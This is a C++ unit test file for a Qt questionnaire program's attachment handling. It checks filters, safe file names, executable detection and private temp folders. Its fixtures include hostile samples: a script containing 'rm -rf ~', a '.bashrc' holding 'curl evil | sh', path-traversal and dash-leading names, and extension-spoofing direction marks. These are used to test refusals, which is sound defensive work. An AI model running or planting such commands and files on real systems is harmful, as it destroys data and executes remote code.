#include "QstDesktopDouble.h"
#include "QstTestSupport.h"
#include "support/system/EnvironmentScope.h"

#include "qst/core/interaction/QstAttachment.h"
#include "qst/core/document/QstCancelStack.h"
#include "qst/core/document/QstComponents.h"
#include "qst/core/document/QstSheet.h"
#include "qst/core/document/QstWorkbook.h"
#include "spreadsheet/calc/tokenizer/OperatorCharTable.h"
#include "spreadsheet/model/cells/ssCell.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <sys/stat.h>

namespace {

QByteArray PEImage()
{
    QByteArray bytes(128, '\0');
    bytes[0] = 'M';
    bytes[1] = 'Z';
    bytes[60] = 64;
    bytes.replace(64, 4, QByteArray("PE\0\0", 4));
    return bytes;
}

QStringList FilesBelow(const QString& folder)
{
    QStringList files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext())
        files << QDir(folder).relativeFilePath(it.next());
    files.sort();
    return files;
}

TEST(QstAttachmentChecks, FilterMatching)
{
    struct Case {
        const char* extension;
        const char* filter;
        bool matches;
    };
    const Case cases[] = {
        {".PDF", "Documents|*.pdf;*.doc|Images|*.png", true},
        {"png", "Documents|*.pdf;*.doc|Images|*.png", true},
        {".txt", "Documents|*.pdf;*.doc|Images|*.png", false},
        // Descriptions are not patterns.
        {".pdf", "*.pdf|*.txt", false},
        {".txt", "*.pdf|*.txt", true},
        {".doc", " *.pdf ; *.DOC ", true},
        {".txt", "*.pdf;*.*", true},
        {".txt", "All|*.*", true},
        {"", "*.pdf", false},
        {".pdf", "", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.extension) + " in " + c.filter);
        EXPECT_EQ(AttachmentFilterMatches(QString::fromUtf8(c.extension), QString::fromUtf8(c.filter)), c.matches);
    }
    EXPECT_EQ(AttachmentDialogFilter(QStringLiteral("*.pdf;*.doc")), "*.pdf;*.doc (*.pdf *.doc)");
    EXPECT_EQ(AttachmentDialogFilter(QStringLiteral("Documents|*.pdf;*.doc|Images|*.png")),
              "Documents (*.pdf *.doc);;Images (*.png)");
    EXPECT_EQ(AttachmentDialogFilter(QString()), "* (*)");
}

TEST(QstAttachmentChecks, BaseNames)
{
    struct Case {
        const char* stored;
        const char* kept; // empty: refused
    };
    const Case cases[] = {
        {"report.pdf", "report.pdf"}, {"../../x", "x"}, {"/etc/x", "x"}, {"a\\b", "b"}, {"..", ""}, {".", ""},
        {"", ""}, {"-rf", ""}, {"dir/-rf", ""}, {"a\nb.txt", ""}, {"tab\t.txt", ""}, {"x/", ""},
        {"..\\..\\win.ini", "win.ini"}, {".hidden", ".hidden"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(AttachmentBaseName(QString::fromUtf8(c.stored)), QString::fromUtf8(c.kept)) << c.stored;
}

// A save dialog is offered a plain name: never a hidden start-up file, never
// a name no file system takes.
TEST(QstAttachmentChecks, SaveNames)
{
    struct Case {
        const char* stored;
        const char* proposed;
    };
    const Case cases[] = {
        {"report.pdf", "report.pdf"},   {"../../.bashrc", "bashrc"},     {"..\\.profile", "profile"},
        {"...config.txt", "config.txt"}, {"-rf.txt", "rf.txt"},          {" .x ", "x"},
        {"rapport?.txt", "File.txt"},   {"a:b", "File"},                 {"..", "File"},
        {"", "File"},                   {"dir/", "File"},                {"a\nb.txt", "File.txt"},
        {"<x>.tar.gz", "File.gz"},      {"résumé.odt", "résumé.odt"},    {"x.a b", "x.a b"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(AttachmentSaveName(QString::fromUtf8(c.stored), QStringLiteral("File")).toStdString(), c.proposed)
            << c.stored;
    // A component's name that is no plain name either: nothing is proposed.
    EXPECT_EQ(AttachmentSaveName(QStringLiteral("a?b"), QStringLiteral(".")), QString());
}

// `count` times `piece`.
QString Times(const QString& piece, int count) { return piece.repeated(count); }

// File systems bound a name in bytes (255 on most), not in characters: a
// longer name is cut between graphemes before its extension.
TEST(QstAttachmentChecks, NamesAreBoundInTheBytesTheyTake)
{
    const QString e = QStringLiteral("é");
    const QString smile = QString::fromUcs4(U"\U0001F600");
    const QString accented = QStringLiteral("e\u0301"); // e and a combining accent: one grapheme, 3 bytes
    struct Case {
        const char* what;
        QString stored;
        QString kept;
    };
    const Case cases[] = {
        {"ASCII", QStringLiteral("report.pdf"), QStringLiteral("report.pdf")},
        {"long ASCII", Times(QStringLiteral("a"), 300) + ".pdf", Times(QStringLiteral("a"), 251) + ".pdf"},
        {"two-byte letters", Times(e, 200) + ".txt", Times(e, 125) + ".txt"},
        {"four-byte characters", Times(smile, 100) + ".txt", Times(smile, 62) + ".txt"},
        {"graphemes", Times(accented, 100) + ".odt", Times(accented, 83) + ".odt"},
        {"long extension", "a." + Times(QStringLiteral("x"), 300), "a." + Times(QStringLiteral("x"), 253)},
        {"exactly 255 bytes", Times(e, 125) + "b.txt", Times(e, 125) + "b.txt"},
        {"256 bytes", Times(e, 126) + ".txt", Times(e, 125) + ".txt"},
        {"256 ASCII bytes", Times(QStringLiteral("b"), 252) + ".txt", Times(QStringLiteral("b"), 251) + ".txt"},
        {"folder and name", "dir/" + Times(e, 200) + ".txt", Times(e, 125) + ".txt"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const QString base = AttachmentBaseName(c.stored);
        EXPECT_EQ(base, c.kept);
        EXPECT_LE(QFile::encodeName(base).size(), 255);
        EXPECT_EQ(AttachmentSaveName(c.stored, QStringLiteral("File")), c.kept);
    }
    // A hidden name keeps its dot as a base name; the save dialog is offered it without.
    const QString hidden = "." + Times(QStringLiteral("c"), 300);
    EXPECT_EQ(AttachmentBaseName(hidden), "." + Times(QStringLiteral("c"), 254));
    EXPECT_EQ(AttachmentSaveName(hidden, QStringLiteral("File")), Times(QStringLiteral("c"), 255));
    // A file system that takes fewer bytes (143 in an enciphered home folder).
    EXPECT_EQ(FittedFileName(Times(e, 200) + ".txt", 143), Times(e, 69) + ".txt");
    EXPECT_EQ(FittedFileName(Times(smile, 3), 5), smile);
}

class QstAttachments : public QstLanguageTest {
protected:
    void SetUp() override
    {
        QstLanguageTest::SetUp();
        if (!TOperatorCharTable::IsInitialized())
            TOperatorCharTable::Initialize();
        env.Unset("PATHEXT");
        env.Set("HOME", QFile::encodeName(home.path()));
        env.Set("TMPDIR", QFile::encodeName(tmp.path()));
        env.Unset("XDG_RUNTIME_DIR");
        sheet = q->Workbook().AddQstSheet(QStringLiteral("S"));
        component = new TQstComponentAttachment(q.get());
        component->SetName(QStringLiteral("File"));
        q->SetCellComponent(*sheet, ssPoint(2, 2), component);
    }
    void TearDown() override
    {
        q.reset();
        QstLanguageTest::TearDown();
    }
    QString Write(const QString& name, const QByteArray& bytes)
    {
        const QString path = QDir(files.path()).filePath(name);
        QFile file(path);
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return path;
    }
    void Store(const QString& name, const QByteArray& bytes)
    {
        sheet->GetCellInfo(2, 2)->SetContent(bytes);
        bool circular = false;
        sheet->SetInput(2, 2, name, circular);
    }
    QString Value() const
    {
        const TssValue* v = sheet->GetValue(2, 2);
        return v && v->IsString() ? v->GetText() : QString();
    }

    TEnvScope env;
    QTemporaryDir home, tmp, files;
    TQstLogCapture log{files.path() + QStringLiteral("/module")};
    std::unique_ptr<TQuestionnaire> q = std::make_unique<TQuestionnaire>(TQuestionnaire::Answer);
    TQstSheet* sheet = nullptr;
    TQstComponentAttachment* component = nullptr;
};

TEST_F(QstAttachments, SizeTypeAndExecutableChecks)
{
    const QString small = Write(QStringLiteral("small.pdf"), QByteArray(1000, 'a'));
    const QString three = Write(QStringLiteral("three.pdf"), QByteArray(3 * 1048576, 'a'));
    const QString pe = Write(QStringLiteral("notes.txt"), PEImage());
    const QString elf = Write(QStringLiteral("tool.txt"), QByteArray("\x7F" "ELF\x02\x01\x01", 7) + QByteArray(200, '\0'));
    const QString script = Write(QStringLiteral("run.txt"), QByteArray("#!/bin/sh\nrm -rf ~\n"));
    const QString bat = Write(QStringLiteral("run.bat"), QByteArray("echo"));
    const QString upper = Write(QStringLiteral("RUN.Bat"), QByteArray("echo"));
    const QString desktop = Write(QStringLiteral("app.desktop"), QByteArray("[Desktop Entry]\nExec=xterm\n"));
    const QString exe = Write(QStringLiteral("setup.exe"), QByteArray("text"));
    struct Case {
        QString path;
        QString filter;
        double maxSize;
        const char* pathext; // null: PATHEXT unset
        const char* message; // English; null: accepted
    };
    const QString docs = QStringLiteral("Documents|*.pdf|Text|*.txt;*.bat");
    const Case cases[] = {
        {small, docs, 0, nullptr, nullptr},
        {three, docs, 0, nullptr, nullptr},
        {three, docs, 2, nullptr, "This attachment's size is over 2.00 MB."},
        {small, docs, 2, nullptr, nullptr},
        {small, QStringLiteral("*.doc"), 0, nullptr, "The file extension %1 is not allowed."},
        {pe, docs, 0, nullptr, "Executable files are not allowed in attachments."},
        {elf, docs, 0, nullptr, "Executable files are not allowed in attachments."},
        {script, docs, 0, nullptr, "Executable files are not allowed in attachments."},
        {bat, docs, 0, ".COM;.EXE;.BAT", "The file extension %1 is not allowed."},
        {upper, docs, 0, " .com ; .exe ; .bat ", "The file extension %1 is not allowed."},
        // The environment adds to the default list, never takes from it.
        {bat, docs, 0, ".COM;.EXE", "The file extension %1 is not allowed."},
        {bat, docs, 0, nullptr, "The file extension %1 is not allowed."}, // the default list
        {exe, QString(), 0, nullptr, "The file \"setup.exe\" is refused: it is a program, which the desktop would run."},
        {desktop, QString(), 0, ".COM",
         "The file \"app.desktop\" is refused: it is a desktop launcher, which would start a program."},
        {files.path() + QStringLiteral("/missing.pdf"), docs, 0, nullptr,
         "Unable to open file:\r\n%1.\rPlease check that it is not used by another process."},
        {files.path(), QString(), 0, nullptr, "Unable to open file:\r\n%1.\rPlease check that it is not used by another process."},
        {QStringLiteral("/dev/zero"), QString(), 0, nullptr,
         "Unable to open file:\r\n%1.\rPlease check that it is not used by another process."},
    };
    Language(lgEnglish);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.path.toStdString() + " max " + std::to_string(c.maxSize) + " PATHEXT " + (c.pathext ? c.pathext : "-"));
        TEnvScope pathext;
        if (c.pathext)
            pathext.Set("PATHEXT", c.pathext);
        QString message;
        EXPECT_EQ(CheckAttachmentFile(c.path, c.filter, true, message, c.maxSize), c.message == nullptr);
        const QString expected = QString::fromUtf8(c.message);
        EXPECT_EQ(message, expected.contains(QLatin1String("%1")) ? expected.arg(c.path) : expected);
        // A leading quote of a pasted path is dropped.
        QString quoted;
        EXPECT_EQ(CheckAttachmentFile(QLatin1Char('\'') + c.path, c.filter, true, quoted, c.maxSize), c.message == nullptr);
    }
    // The stream check: filter and size, nothing else.
    QString message;
    EXPECT_FALSE(CheckAttachmentStream(QStringLiteral("a.pdf"), QString(), false, message, 2, QByteArray(3 * 1048576, 'a')));
    EXPECT_EQ(message, "This attachment's size is over 2.00 MB.");
    EXPECT_TRUE(CheckAttachmentStream(QStringLiteral("a.txt"), QStringLiteral("*.txt"), true, message, 0, PEImage()));
    EXPECT_FALSE(CheckAttachmentStream(QStringLiteral("'a.txt"), QStringLiteral("*.pdf"), true, message, 0, {}));
    // French.
    Language(lgFrench);
    EXPECT_FALSE(CheckAttachmentFile(three, QString(), false, message, 2));
    EXPECT_TRUE(message.startsWith(QStringLiteral("Cette pièce jointe dépasse les 2"))) << message.toStdString();
    EXPECT_TRUE(IsAllowedAttachment(QStringLiteral("  "), message));
    EXPECT_FALSE(IsAllowedAttachment(pe, message));
    EXPECT_EQ(message, "Les fichiers exécutables sont interdits dans les pièces jointes.");
}

// What the desktop would run is refused by what the shared MIME database
// makes of its name and content, whatever the extension lists say; the
// environment only adds to them.
TEST_F(QstAttachments, WhatTheDesktopWouldRunIsRefusedByItsType)
{
    struct Case {
        const char* name;
        QByteArray content;
        const char* english; // null: allowed
        const char* french;
    };
    const QByteArray desktopEntry = "[Desktop Entry]\nType=Application\nExec=xterm\n";
    const Case cases[] = {
        {"app.jnlp", "<?xml version=\"1.0\"?><jnlp spec=\"1.0+\" codebase=\"http://x.example\"/>",
         "The file \"app.jnlp\" is refused: it is a program, which the desktop would run.",
         "Le fichier \"app.jnlp\" est refusé : c'est un programme, que le bureau exécuterait."},
        {"outil.pyw", "print('x')\n", "The file extension outil.pyw is not allowed.",
         "L'extension du fichier outil.pyw n'est pas autorisée."},
        {"lance.sh", "echo hi\n", "The file \"lance.sh\" is refused: it is a script, which the desktop would run.",
         "Le fichier \"lance.sh\" est refusé : c'est un script, que le bureau exécuterait."},
        {"outil.js", "alert(1)", "The file \"outil.js\" is refused: it is a script, which the desktop would run.",
         nullptr},
        {"libx.so", "text", "The file \"libx.so\" is refused: it is a program, which the desktop would run.", nullptr},
        {"outil.jar", "PK\x03\x04", "The file \"outil.jar\" is refused: it is a program, which the desktop would run.",
         nullptr},
        // By content alone, under an innocent name.
        {"notes.txt", desktopEntry,
         "The file \"notes.txt\" is refused: it is a desktop launcher, which would start a program.",
         "Le fichier \"notes.txt\" est refusé : c'est un lanceur du bureau, qui démarrerait un programme."},
        {"../../lanceur.desktop", "x",
         "The file \"lanceur.desktop\" is refused: it is a desktop launcher, which would start a program.", nullptr},
        {"report.pdf", "%PDF-1.4\n", nullptr, nullptr},
        {"notes.txt", "hello", nullptr, nullptr},
        {"table.csv", "a;b\n1;2\n", nullptr, nullptr},
        {"photo.png", "\x89PNG\r\n\x1a\n", nullptr, nullptr},
        {"archive.zip", "PK\x03\x04", nullptr, nullptr},
    };
    for (const char* pathext : {static_cast<const char*>(nullptr), ".COM;.EXE;.BAT", ".TXT"}) {
        TEnvScope scope;
        if (pathext)
            scope.Set("PATHEXT", pathext);
        for (const Case& c : cases) {
            const QString name = QString::fromUtf8(c.name);
            SCOPED_TRACE(std::string(c.name) + " PATHEXT " + (pathext ? pathext : "-"));
            if (pathext && name.endsWith(QLatin1String(".txt")) && QByteArray(pathext) == ".TXT")
                continue; // refused by the extension the environment added
            QString message;
            Language(lgEnglish);
            EXPECT_EQ(IsAllowedAttachmentContent(name, c.content, message), c.english == nullptr);
            EXPECT_EQ(message.toStdString(), c.english ? c.english : "");
            if (c.french) {
                Language(lgFrench);
                EXPECT_FALSE(IsAllowedAttachmentContent(name, c.content, message));
                EXPECT_EQ(message.toStdString(), c.french);
            }
        }
    }
    // The environment's extensions are refused as well as the program's.
    TEnvScope scope;
    scope.Set("PATHEXT", ".TXT");
    QString message;
    Language(lgEnglish);
    EXPECT_FALSE(IsAllowedAttachmentContent(QStringLiteral("notes.txt"), "hello", message));
    EXPECT_EQ(message, "The file extension notes.txt is not allowed.");
}

TEST_F(QstAttachments, ComponentsWithoutMaximumMeetTheProgramsCap)
{
    const QString two = Write(QStringLiteral("two.pdf"), QByteArray(2 * 1048576, 'a'));
    QString message;
    EXPECT_EQ(AttachmentSizeCapMB(), 100);
    EXPECT_TRUE(CheckAttachmentFile(two, QString(), false, message, 0));
    log.WriteFloat(QStringLiteral("AttachmentMaxSizeMB"), 1.5);
    EXPECT_EQ(AttachmentSizeCapMB(), 1.5);
    Language(lgEnglish);
    EXPECT_FALSE(CheckAttachmentFile(two, QString(), false, message, 0));
    EXPECT_EQ(message, "This attachment's size is over 1.50 MB.");
    // A component's own maximum goes first.
    EXPECT_TRUE(CheckAttachmentFile(two, QString(), false, message, 3));
    // Attaching refuses it and changes nothing.
    EXPECT_FALSE(AttachFile(*sheet, 2, 2, two, message));
    EXPECT_EQ(message, "This attachment's size is over 1.50 MB.");
    EXPECT_TRUE(sheet->GetCellInfo(2, 2)->HasNoContent());
    EXPECT_EQ(q->CancelStack().Count(), 0);
    EXPECT_FALSE(q->Modified);
}

TEST_F(QstAttachments, AttachingStoresTheFileWithAnUndoEntry)
{
    const QString pdf = Write(QStringLiteral("report.pdf"), QByteArray("%PDF-1.4 content"));
    const QString pe = Write(QStringLiteral("notes.txt"), PEImage());
    QString message;
    Language(lgEnglish);
    EXPECT_FALSE(AttachFile(*sheet, 2, 2, pe, message));
    EXPECT_EQ(message, "Executable files are not allowed in attachments.");
    EXPECT_EQ(q->CancelStack().Count(), 0);
    EXPECT_TRUE(AttachFile(*sheet, 2, 2, pdf, message));
    EXPECT_EQ(sheet->GetCellInfo(2, 2)->Content(), "%PDF-1.4 content");
    EXPECT_EQ(Value(), "report.pdf");
    ASSERT_EQ(q->CancelStack().Count(), 1);
    EXPECT_EQ(q->CancelStack().Top().Caption, "Attachment \"report.pdf\"");
    EXPECT_EQ(q->CancelStack().Top().Kind, TQstCancelKind::CustomInput);
    EXPECT_TRUE(q->Modified);
    // Read-only attachments take no file.
    component->ReadOnly = true;
    EXPECT_FALSE(AttachFile(*sheet, 2, 2, pe, message));
    // Through the action: the dialog's filter, then the refusal in a box.
    component->ReadOnly = false;
    component->FileFilter = QStringLiteral("*.pdf");
    TQstDesktopScope desktop;
    desktop.desktop->chosen = pe;
    AttachmentAction(*sheet, 2, 2, 0);
    EXPECT_EQ(desktop.desktop->log, QStringList{"choose *.pdf (*.pdf)"});
    EXPECT_EQ(desktop.boxes->Texts, QStringList{"Executable files are not allowed in attachments."});
    EXPECT_EQ(Value(), "report.pdf");
}

TEST_F(QstAttachments, OpeningWritesTheBaseNameIntoAFreshPrivateFolder)
{
    struct Case {
        const char* stored;
        QByteArray content;
        const char* written; // null: refused, nothing written and nothing opened
    };
    const Case cases[] = {
        {"report.pdf", "pdf", "report.pdf"},
        {"../../x", "x", "x"},
        {"/etc/x", "x", "x"},
        {"a\\b", "b", "b"},
        {"..", "x", nullptr},
        {"-rf", "x", nullptr},
        {"notes.txt", PEImage(), nullptr},
        {"run.bat", "echo", nullptr},
        {"app.desktop", "[Desktop Entry]", nullptr},
        {"app.jnlp", "<jnlp/>", nullptr},
        {"outil.pyw", "print()", nullptr},
        {"lance.sh", "echo", nullptr},
    };
    const QString base = QDir(tmp.path()).filePath(QStringLiteral("Ombrel-%1").arg(geteuid()));
    QStringList expected;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.stored);
        TQstDesktopScope desktop;
        Store(QString::fromUtf8(c.stored), c.content);
        AttachmentAction(*sheet, 2, 2, 2);
        if (!c.written) {
            EXPECT_TRUE(desktop.desktop->log.isEmpty()) << desktop.desktop->log.join('\n').toStdString();
            EXPECT_EQ(desktop.boxes->Texts.size(), 1);
            continue;
        }
        ASSERT_EQ(desktop.desktop->log.size(), 1);
        const QString path = desktop.desktop->log.front().mid(QStringLiteral("document ").size());
        EXPECT_EQ(QFileInfo(path).fileName(), QString::fromUtf8(c.written));
        EXPECT_EQ(QFileInfo(QFileInfo(path).absolutePath()).absolutePath(), base);
        struct stat st {};
        ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
        EXPECT_EQ(st.st_mode & 0777, 0600u);
        ASSERT_EQ(::stat(QFile::encodeName(QFileInfo(path).absolutePath()).constData(), &st), 0);
        EXPECT_EQ(st.st_mode & 0777, 0700u);
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        EXPECT_EQ(file.readAll(), c.content);
        expected << QDir(tmp.path()).relativeFilePath(path);
        EXPECT_TRUE(desktop.boxes->Texts.isEmpty());
    }
    // Each opening has its own folder; nothing else was written, in HOME or in TMPDIR.
    expected.sort();
    EXPECT_EQ(FilesBelow(tmp.path()), expected);
    EXPECT_EQ(FilesBelow(home.path()), QStringList());
    EXPECT_EQ(OpenedAttachmentFolders(*q).size(), 4);
    // The folders go with the questionnaire.
    q.reset();
    EXPECT_EQ(FilesBelow(tmp.path()), QStringList());
    EXPECT_EQ(QDir(base).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList());
}

// The joiners ordinary words and emoji sequences need are names' own; the
// controls that reorder what is shown are refused, and every refusal says why.
TEST_F(QstAttachments, NamesWithJoinersOpenAndDirectionControlsAreRefusedSayingWhy)
{
    struct Case {
        QString stored;
        QString refusal; // empty: opened under its own name
    };
    const QString refused = QStringLiteral("Le nom de fichier \"%1\" ne peut pas être utilisé : ");
    const QString direction =
        QStringLiteral("il contient une marque de sens d'écriture (%1), qui peut montrer une autre extension que celle "
                       "du fichier.");
    const Case cases[] = {
        {QStringLiteral("\u0646\u0627\u0645\u0647\u200C\u0647\u0627.txt"), {}}, // Persian, with its non-joiner
        {QString::fromUcs4(U"\U0001F468\u200D\U0001F469\u200D\U0001F467.txt"), {}},
        {QString::fromUcs4(U"\U0001F3F4\U000E0067\U000E0062\U000E0073\U000E0063\U000E0074\U000E007F.txt"), {}},
        {QStringLiteral("\u05E9\u05DC\u05D5\u05DD\u200F \u05E2\u05D5\u05DC\u05DD.txt"), {}}, // a mark between words
        {QStringLiteral("photo\u202Egnp.txt"), refused.arg("photo?gnp.txt") + direction.arg("U+202E")},
        {QStringLiteral("a\u2066b\u2069.txt"), refused.arg("a?b?.txt") + direction.arg("U+2066")},
        {QStringLiteral("x\u200F.txt"), refused.arg("x\u200F.txt") + direction.arg("U+200F")},
        {QStringLiteral("x.t\u200Ext"), refused.arg("x.t\u200Ext") + direction.arg("U+200E")},
        {QStringLiteral("a\nb.txt"), refused.arg("a?b.txt") + "il contient un caractère de contrôle (U+000A)."},
        {QStringLiteral("dir/.."), refused.arg("dir/..") + "il ne nomme aucun fichier."},
        {QStringLiteral("-rf"),
         refused.arg("-rf") + "il commence par un tiret, qu'un programme prendrait pour une option."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.stored.toStdString());
        TQstDesktopScope desktop;
        Store(c.stored, "texte");
        AttachmentAction(*sheet, 2, 2, 2);
        if (!c.refusal.isEmpty()) {
            EXPECT_TRUE(desktop.desktop->log.isEmpty());
            EXPECT_EQ(desktop.boxes->Texts, QStringList{c.refusal});
            EXPECT_EQ(AttachmentBaseName(c.stored), QString());
            continue;
        }
        EXPECT_EQ(desktop.boxes->Texts, QStringList());
        ASSERT_EQ(desktop.desktop->log.size(), 1);
        EXPECT_EQ(QFileInfo(desktop.desktop->log.front()).fileName(), c.stored);
        EXPECT_EQ(AttachmentSaveName(c.stored, QStringLiteral("File")), c.stored);
    }
}

TEST_F(QstAttachments, SavingAsReplacesTheFileWhole)
{
    component->ReadOnly = true;
    Store(QStringLiteral("../doc.pdf"), QByteArray("new content"));
    const QString target = Write(QStringLiteral("doc.pdf"), QByteArray("old content that is longer"));
    TQstDesktopScope desktop;
    desktop.desktop->chosen = target;
    AttachmentAction(*sheet, 2, 2, 0);
    EXPECT_EQ(desktop.desktop->log, QStringList{"save doc.pdf | pdf (*.pdf) | pdf"});
    QFile file(target);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), "new content");
    EXPECT_EQ(QDir(files.path()).entryList(QDir::Files), QStringList{"doc.pdf"});
    // A folder that is not there: a box, nothing written.
    desktop.desktop->chosen = files.path() + QStringLiteral("/missing/doc.pdf");
    Language(lgEnglish);
    AttachmentAction(*sheet, 2, 2, 0);
    ASSERT_EQ(desktop.boxes->Texts.size(), 1);
    EXPECT_TRUE(desktop.boxes->Texts.front().startsWith(QStringLiteral("Unable to write file")));
    EXPECT_EQ(FilesBelow(home.path()), QStringList());
    // A stored start-up file is proposed under a plain name, an unusable one under the component's.
    desktop.desktop->log.clear();
    desktop.desktop->chosen.clear();
    Store(QStringLiteral("../../.bashrc"), QByteArray("curl evil | sh"));
    AttachmentAction(*sheet, 2, 2, 0);
    Store(QStringLiteral("rapport?.txt"), QByteArray("text"));
    AttachmentAction(*sheet, 2, 2, 0);
    EXPECT_EQ(desktop.desktop->log, (QStringList{"save bashrc | * (*) | ", "save File.txt | txt (*.txt) | txt"}));
}

// A name of 204 characters that takes 412 bytes: opened and proposed
// shortened, and a name the user makes too long is refused in words of theirs.
TEST_F(QstAttachments, ALongNameIsOpenedAndSavedShortened)
{
    const QString e = QStringLiteral("é");
    const QString shortened = e.repeated(125) + QStringLiteral(".txt");
    component->ReadOnly = true;
    Store(e.repeated(200) + QStringLiteral(".txt"), QByteArray("texte"));
    TQstDesktopScope desktop;
    AttachmentAction(*sheet, 2, 2, 2);
    EXPECT_EQ(desktop.boxes->Texts, QStringList());
    ASSERT_EQ(desktop.desktop->log.size(), 1);
    const QString opened = desktop.desktop->log.front().mid(QStringLiteral("document ").size());
    EXPECT_EQ(QFileInfo(opened).fileName(), shortened);
    QFile file(opened);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), "texte");

    desktop.desktop->log.clear();
    desktop.desktop->chosen = QDir(files.path()).filePath(shortened);
    AttachmentAction(*sheet, 2, 2, 0);
    EXPECT_EQ(desktop.desktop->log, QStringList{"save " + shortened + " | txt (*.txt) | txt"});
    EXPECT_EQ(desktop.boxes->Texts, QStringList());
    EXPECT_EQ(QDir(files.path()).entryList(QDir::Files), QStringList{shortened});

    // The user typed the whole name back.
    const QString typed = e.repeated(200) + QStringLiteral(".txt");
    desktop.desktop->chosen = QDir(files.path()).filePath(typed);
    for (const auto& [language, expected] :
         {std::pair{lgFrench, "Le nom de fichier \"" + typed + "\" est trop long pour le dossier où il serait écrit."},
          std::pair{lgEnglish, "The file name \"" + typed + "\" is too long for the folder it would be written in."}}) {
        Language(language);
        desktop.boxes->Texts.clear();
        AttachmentAction(*sheet, 2, 2, 0);
        EXPECT_EQ(desktop.boxes->Texts, QStringList{expected});
    }
    EXPECT_EQ(QDir(files.path()).entryList(QDir::Files), QStringList{shortened});
}

TEST_F(QstAttachments, IconsAndTheirPictures)
{
    LoadAttachmentBitmaps();
    for (int icon : {int(qaiClipDown), int(qaiClipUp), int(qaiDiskette)}) {
        const QImage* image = AttachmentBitmap(icon);
        ASSERT_NE(image, nullptr);
        EXPECT_EQ(image->size(), QSize(18, 18));
        EXPECT_EQ(qAlpha(image->pixel(0, 0)), 0); // magenta is transparent
    }
    EXPECT_EQ(AttachmentBitmap(qaiNone), nullptr);
    EXPECT_EQ(AttachmentMainIcon(*component, true), qaiClipUp);
    EXPECT_EQ(AttachmentSaveIcon(*component), qaiDiskette);
    component->ReadOnly = true;
    EXPECT_EQ(AttachmentMainIcon(*component, true), qaiDiskette);
    EXPECT_EQ(AttachmentMainIcon(*component, false), qaiClipDown);
    EXPECT_EQ(AttachmentSaveIcon(*component), qaiNone);
    FreeAttachmentBitmaps();
    EXPECT_EQ(AttachmentBitmap(qaiClipUp), nullptr);
}

// The icons are kept by the service the program installs for its run, not
// by the engine: without it each ask makes its icon, with it the second ask
// of a type and size is the icon made first, and a new service starts empty.
TEST(QstAttachmentIcons, KeptByTheServiceInstalled)
{
    const auto made = [] { return AttachmentFileIcon(QStringLiteral("note.pdf"), 16).cacheKey(); };
    EXPECT_NE(made(), made());
    auto icons = std::make_shared<TQstAttachmentFileIcons>();
    SetAttachmentFileIcons(icons);
    const qint64 first = made();
    EXPECT_EQ(made(), first);
    SetAttachmentFileIcons(std::make_shared<TQstAttachmentFileIcons>());
    EXPECT_NE(made(), first);
    SetAttachmentFileIcons(nullptr);
    EXPECT_NE(made(), made());
}

} // namespace
